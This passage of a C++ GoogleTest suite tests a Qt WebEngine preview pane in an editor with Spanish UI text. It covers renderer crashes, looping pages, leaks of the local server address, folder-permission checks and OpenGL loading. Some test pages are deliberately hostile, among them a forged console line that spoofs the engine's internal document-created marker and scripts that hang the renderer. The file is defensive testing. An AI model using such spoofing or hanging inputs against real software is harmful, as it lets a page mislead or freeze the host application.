        stuck->storage().replace(TextRange(0, stuck->storage().length()), QStringLiteral("<p>arreglado</p>"));
        EXPECT_TRUE(renders("arreglado")) << c.name;
        EXPECT_TRUE(ended(pid)) << c.name << ": the stuck renderer lives on";
    }
    EXPECT_LT(dialogLines(*ws), 10) << "a line a render at most, not one an alert";
}

// A renderer killed or crashed under its page is told as what it was (killed while the kernel's
// out-of-memory count rose: out of memory), in the page and the output panel, never as a page that
// could not load; the next render shows the page again in a new renderer.
TEST_F(PreviewViewTest, ARendererThatEndsIsToldAsWhatItWas)
{
    refusalsExpected = true; // a load the renderer held fails with it
    qint64 kills = 0;
    model.outOfMemoryKills = [&kills] { return kills; };
    struct Case {
        int signal;
        bool killsRise;
        QString said;
    };
    const Case cases[] = {
        {SIGKILL, true, "La vista previa se quedó sin memoria"},
        {SIGKILL, false, "El proceso que dibujaba la vista previa fue cerrado desde afuera"},
        {SIGSEGV, true, "El proceso que dibujaba la vista previa falló"},
    };
    open(DocOrigin::untitled(), "html", "<p>página</p>");
    for (const Case &c : cases) {
        SCOPED_TRACE(c.said.toStdString());
        renderNow();
        ASSERT_EQ(bodyText(), "página");
        const qint64 pid = model.engine()->rendererPid();
        ASSERT_GT(pid, 0);
        if (c.killsRise)
            ++kills;
        ASSERT_EQ(::kill(pid_t(pid), c.signal), 0);
        // Told first in the output panel; a script sent to the page before its message replaces
        // it would go to the renderer that ended, and never be answered.
        const auto &lines = ws->output();
        ASSERT_TRUE(TestSupport::waitUntil([&] {
            return !lines.empty() && lines.back().text.startsWith(QStringLiteral("Vista previa: ") + c.said);
        }, 60000));
        EXPECT_TRUE(lines.back().isError);
        TestSupport::flushEvents(); // the message goes to the view on the next turn
        EXPECT_TRUE(TestSupport::waitUntil([&] { return bodyText().startsWith(c.said); }, 30000)) << bodyText().toStdString();
        EXPECT_TRUE(bodyText().endsWith(QStringLiteral("Tocá «Refrescar» para mostrarla de nuevo."))) << bodyText().toStdString();
        TestSupport::settle(300);
        EXPECT_NE(bodyText(), QStringLiteral("No se pudo cargar la página de la vista previa."));
    }
    renderNow();
    EXPECT_EQ(bodyText(), "página");
}

TEST_F(PreviewViewTest, APageThatLoopsAsItIsLeftGivesWayToTheNextOne)
{
    model.unresponsiveMs = 1500;
    refusalsExpected = true; // the load the stuck renderer held fails with it
    struct Case {
        const char *event;
        bool sameDocument;
        // What the page writes before it loops: the line the engine's own script writes as the
        // next page's document is made, for the next page's address.
        const char *says;
    };
    const char *const forged = "console.info('zudezar-document-created ' + location.href.replace(/r=(\\d+)/, "
                               "(m, n) => 'r=' + (Number(n) + 1)));";
    const Case cases[] = {{"pagehide", false, ""}, {"unload", false, ""}, {"beforeunload", false, ""}, {"pagehide", true, ""},
                          {"pagehide", false, forged}, {"pagehide", true, forged}};
    for (const Case &c : cases) {
        const auto doc = open(DocOrigin::untitled(), "html",
                              QStringLiteral("<p>antes</p><script>addEventListener('%1', () => { %2 for (;;) {} });</script>")
                                  .arg(QLatin1String(c.event), QLatin1String(c.says)));
        renderNow();
        ASSERT_EQ(bodyText(), "antes") << c.event;
        const qint64 pid = model.engine()->rendererPid();
        ASSERT_GT(pid, 0) << c.event;
        if (c.sameDocument)
            doc->storage().replace(TextRange(0, doc->storage().length()), QStringLiteral("<p>otra</p>"));
        else
            open(DocOrigin::untitled(), "html", "<p>otra</p>");
        const int before = loads;
        model.render();
        // Nothing in the page answers until the renderer is replaced.
        ASSERT_TRUE(TestSupport::waitUntil([&] { return !QFileInfo::exists(QStringLiteral("/proc/%1").arg(pid)); }, 30000))
            << c.event << (c.sameDocument ? ", the same document" : "") << c.says << ": the stuck renderer lives on";
        EXPECT_TRUE(TestSupport::waitUntil([&] { return loads > before && bodyText() == "otra"; }, 30000))
            << c.event << (c.sameDocument ? ", the same document" : "") << c.says;
    }
}

// A page that keeps its renderer busy once its document exists (a long parse, a slow script) is
// its own doing, not the page left behind: it stays in its renderer and shows.
TEST_F(PreviewViewTest, ANewPageBusyOnceItsDocumentExistsKeepsItsRenderer)
{
    model.unresponsiveMs = 1500;
    open(DocOrigin::untitled(), "html", "<p>antes</p>");
    renderNow();
    ASSERT_EQ(bodyText(), "antes");
    const qint64 pid = model.engine()->rendererPid();
    ASSERT_GT(pid, 0);
    open(DocOrigin::untitled(), "html",
         "<script>const end = Date.now() + 4000; while (Date.now() < end) {}</script><p>lenta</p>");
    model.render();
    ASSERT_TRUE(TestSupport::waitUntil([&] { return bodyText() == "lenta"; }, 30000));
    EXPECT_EQ(model.engine()->rendererPid(), pid);
    EXPECT_TRUE(QFileInfo::exists(QStringLiteral("/proc/%1").arg(pid)));
}

TEST_F(PreviewViewTest, AnImageThatNeverEndsHoldsNoEditOfAMarkdownPage)
{
    HttpsServer cdn;
    model.trustedCertificates = {cdn.certificate.toDer()};
    cdn.endless = {"/slow.png"};
    const QString text = "# Uno\n\n![lenta](" + cdn.address() + "/slow.png)\n";
    auto doc = open(DocOrigin::local(write("notas/README.md", text.toUtf8())), "markdown", text);
    model.render();
    const auto heading = [&] { return js("document.querySelector('#c h1')?.textContent").toString(); };
    ASSERT_TRUE(TestSupport::waitUntil([&] { return heading() == "Uno" && cdn.requests.contains("/slow.png"); }, 30000));
    TestSupport::settle(300);
    const int before = updates;
    for (const char *word : {"Dos", "Tres"}) {
        doc->storage().replace(TextRange(2, doc->storage().string().indexOf(u'\n') - 2), QString::fromLatin1(word));
        EXPECT_TRUE(TestSupport::waitUntil([&] { return heading() == word; }, 10000)) << "the edit waits for the image";
    }
    EXPECT_EQ(updates, before + 2) << "taken in place";
}

TEST_F(PreviewViewTest, APagesAddressOpensNothingAndItsFailuresShowNoAddress)
{
    // What the engine writes of the page's scripts and requests.
    static QStringList lines;
    lines.clear();
    const QtMessageHandler previous = qInstallMessageHandler([](QtMsgType, const QMessageLogContext &context, const QString &text) {
        if (context.category && QByteArray(context.category) == "js")
            lines << text;
    });
    const QString project = dir.filePath("proyecto");
    ws->addProjectFolder(project);
    const QString text = "<!doctype html><body><p>hola</p><a id=go href='falta.html'>ir</a><img src='falta.png'>"
                         "<script>console.error('en ' + location.href); fetch('x.json').catch(() => {});</script>";
    open(DocOrigin::local(write("proyecto/pagina.html", text.toUtf8())), "html", text);
    renderNow();
    const QUrl address(js("location.href").toString());
    ASSERT_TRUE(address.path().endsWith("/proyecto/pagina.html")) << address.toString().toStdString();
    TestSupport::settle(500);
    qInstallMessageHandler(previous);
    EXPECT_FALSE(lines.isEmpty());
    for (const QString &line : lines) {
        EXPECT_FALSE(line.contains(project) || line.contains(QString::number(address.port()))) << line.toStdString();
    }

    // The address alone, as the page could hand it out: nothing.
    QTcpSocket socket;
    socket.connectToHost(QHostAddress::LocalHost, quint16(address.port()));
    ASSERT_TRUE(socket.waitForConnected(10000));
    socket.write("GET " + address.toEncoded(QUrl::RemoveScheme | QUrl::RemoveAuthority) + " HTTP/1.1\r\nHost: 127.0.0.1:"
                 + QByteArray::number(address.port()) + "\r\nSec-Fetch-Dest: document\r\n\r\n");
    QByteArray reply;
    while (!reply.contains("\r\n\r\n") && socket.waitForReadyRead(10000))
        reply += socket.readAll();
    EXPECT_TRUE(reply.startsWith("HTTP/1.1 404 ")) << reply.toStdString();

    // A page that cannot load shows the program's own words, with no address.
    refusalsExpected = true;
    js("document.getElementById('go').click()");
    EXPECT_TRUE(TestSupport::waitUntil([&] { return bodyText() == "No se pudo cargar la página de la vista previa."; }, 20000))
        << bodyText().toStdString();
    const QString shown = js("document.documentElement.outerHTML").toString();
    EXPECT_FALSE(shown.contains("127.0.0.1") || shown.contains(project)) << shown.toStdString();
}

// A page of no project loads what lies beside it only from a folder of its own; names are bytes.
TEST_F(PreviewViewTest, ALonePageLoadsWhatLiesBesideItOnlyFromAFolderOfItsOwn)
{
    struct Case {
        const char *folder;
        mode_t mode;
        bool loads;
    };
    const Case cases[] = {{"suya", 0755, true}, {"de todos", 0777, false}};
    for (const Case &c : cases) {
        const QString folder = dir.filePath(c.folder);
        ASSERT_TRUE(saveRedDot(folder + "/punto.png"));
        // A name that is not UTF-8 (é in Latin-1): the page asks for its bytes.
        const QByteArray latin = QFile::encodeName(folder) + "/caf\xe9.png";
        ASSERT_EQ(::rename(QFile::encodeName(folder + "/punto.png").constData(), latin.constData()), 0);
        ASSERT_TRUE(saveRedDot(folder + "/punto.png"));
        ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), c.mode), 0);
        const QString text = "<!doctype html><body><img id=a src='punto.png'><img id=b src='caf%E9.png'>";
        open(DocOrigin::local(write(QString::fromUtf8(c.folder) + "/pagina.html", text.toUtf8())), "html", text);
        renderNow();
        for (const char *image : {"a", "b"}) {
            const QString width = QStringLiteral("document.getElementById('%1').naturalWidth").arg(QLatin1String(image));
            if (c.loads) {
                EXPECT_TRUE(TestSupport::waitUntil([&] { return js(width).toInt() == 3; }, 10000)) << c.folder << " " << image;
            } else {
                TestSupport::settle(300);
                EXPECT_EQ(js(width).toInt(), 0) << c.folder << " " << image;
            }
        }
        ::unlink(latin.constData());
    }
}

// ---- On an X server, as the program draws there

namespace {
void asTheProgramRuns(QProcessEnvironment &env)
{
    // The program's own engine settings, not this program's (SanitizerOptions.cpp).
    env.insert("QTWEBENGINE_CHROMIUM_FLAGS", "--enable-logging=stderr --v=0");
    // An OpenGL driver is unloaded before the leak check with allocations it keeps, which
    // nothing can then name or suppress; this program's leaks are checked offscreen.
    env.insert("ASAN_OPTIONS", env.value("ASAN_OPTIONS") + ":detect_leaks=0");
}
}

TEST(PreviewOnScreen, PagesWithABackgroundShowOnAnXServer)
{
    TestSupport::runDisabledTestOnOwnXServer("PreviewOnTheServer.DISABLED_*", asTheProgramRuns);
}

TEST(PreviewOnScreen, ThePreviewDrawsWithNoOpenGLDriverLoaded)
{
    TestSupport::runDisabledTestOnOwnXServer("PreviewInSoftware.DISABLED_*", asTheProgramRuns);
}

// Runs only inside the test above (DISABLED_ keeps it out of ordinary runs).
class PreviewOnTheServer : public PreviewViewTest
{
protected:
    // The colour the view shows at `at`, as the X server holds it.
    QColor shownAt(QPoint at)
    {
        const QPoint global = view->mapTo(view->window(), at);
        const QImage image = view->screen()->grabWindow(view->window()->winId(), global.x(), global.y(), 1, 1).toImage();
        return image.isNull() ? QColor() : image.pixelColor(0, 0);
    }
};

TEST_F(PreviewOnTheServer, DISABLED_PagesWithABackground)
{
    ASSERT_EQ(QGuiApplication::platformName(), "xcb");
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view, 20000));
    // Each page after one of another kind: a page's own background, or none (white).
    struct Case {
        const char *name, *page;
        QColor colour;
    };
    const Case cases[] = {
        {"no background", "<h1>NADA</h1>", QColor(Qt::white)},
        {"body, inline", "<body style='background:#c00000'><h1>ROJO</h1>", QColor(0xc0, 0, 0)},
        {"a box without a page background", "<div style='background:#00c000;height:400px'></div>", QColor(0, 0xc0, 0)},
        {"html, in a style element", "<style>html { background: #0000c0 }</style><h1>AZUL</h1>", QColor(0, 0, 0xc0)},
        {"no background again", "<p>nada</p>", QColor(Qt::white)},
        {"white", "<body style='background:white'><h1>BLANCO</h1>", QColor(Qt::white)},
    };
    const auto shows = [&](const QColor &colour) {
        return TestSupport::waitUntil([&] {
            const QColor shown = shownAt({300, 300});
            return std::abs(shown.red() - colour.red()) + std::abs(shown.green() - colour.green())
                       + std::abs(shown.blue() - colour.blue()) < 24;
        }, 20000);
    };
    for (const Case &c : cases) {
        open(DocOrigin::untitled(), "html", QString::fromUtf8(c.page));
        renderNow();
        EXPECT_TRUE(shows(c.colour)) << c.name << ": shows " << shownAt({300, 300}).name().toStdString();
    }
}

namespace {
// The OpenGL drivers mapped into this process; the dispatch libraries Qt links load none.
QStringList openGLDriversMapped()
{
    QFile maps(QStringLiteral("/proc/self/maps"));
    if (!maps.open(QIODevice::ReadOnly))
        return {QStringLiteral("(/proc/self/maps unreadable)")};
    static const QRegularExpression driver(QStringLiteral(R"(/[^/]*(_dri\.so|libGLX_mesa|libEGL_mesa|libLLVM)[^/]*$)"));
    QStringList found;
    for (const QByteArray &line : maps.readAll().split('\n')) {
        const QString path = QString::fromUtf8(line).section(u' ', -1);
        if (driver.match(path).hasMatch() && !found.contains(path))
            found << path;
    }
    return found;
}
}

// Every run on a display would pay for a driver (Mesa's software one: about 50 MiB) that the
// preview never draws with: none is loaded when the application starts or when the preview
// shows, and the engine says nothing about the OpenGL it goes without.
class PreviewInSoftware : public PreviewOnTheServer
{
protected:
    // Before the fixture loads the engine.
    static void SetUpTestSuite()
    {
        driversAtStart() = openGLDriversMapped();
        previous = qInstallMessageHandler([](QtMsgType type, const QMessageLogContext &context, const QString &text) {
            if (type == QtWarningMsg || type == QtCriticalMsg) {
                std::lock_guard lock(warningsLock);
                warnings() << text;
            }
            previous(type, context, text);
        });
    }
    static void TearDownTestSuite() { qInstallMessageHandler(previous); }

    static QStringList &driversAtStart()
    {
        static QStringList drivers;
        return drivers;
    }
    static QStringList &warnings()
    {
        static QStringList list;
        return list;
    }
    static inline QtMessageHandler previous = nullptr;
    static inline std::mutex warningsLock;
};

TEST_F(PreviewInSoftware, DISABLED_APageShows)
{
    ASSERT_EQ(QGuiApplication::platformName(), "xcb");
    EXPECT_TRUE(driversAtStart().isEmpty()) << driversAtStart().join(u' ').toStdString();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view, 20000));
    open(DocOrigin::untitled(), "html", QStringLiteral("<body style='background:#c00000'><h1>ROJO</h1>"));
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] {
        const QColor shown = shownAt({300, 300});
        return std::abs(shown.red() - 0xc0) + shown.green() + shown.blue() < 24;
    }, 20000)) << shownAt({300, 300}).name().toStdString();
    const QStringList drivers = openGLDriversMapped();
    EXPECT_TRUE(drivers.isEmpty()) << drivers.join(u' ').toStdString();
    std::lock_guard lock(warningsLock);
    for (const QString &warning : warnings())
        EXPECT_FALSE(warning.contains(QLatin1String("OpenGL"), Qt::CaseInsensitive)
                     || warning.contains(QLatin1String("graphics backend"), Qt::CaseInsensitive))
            << warning.toStdString();
}
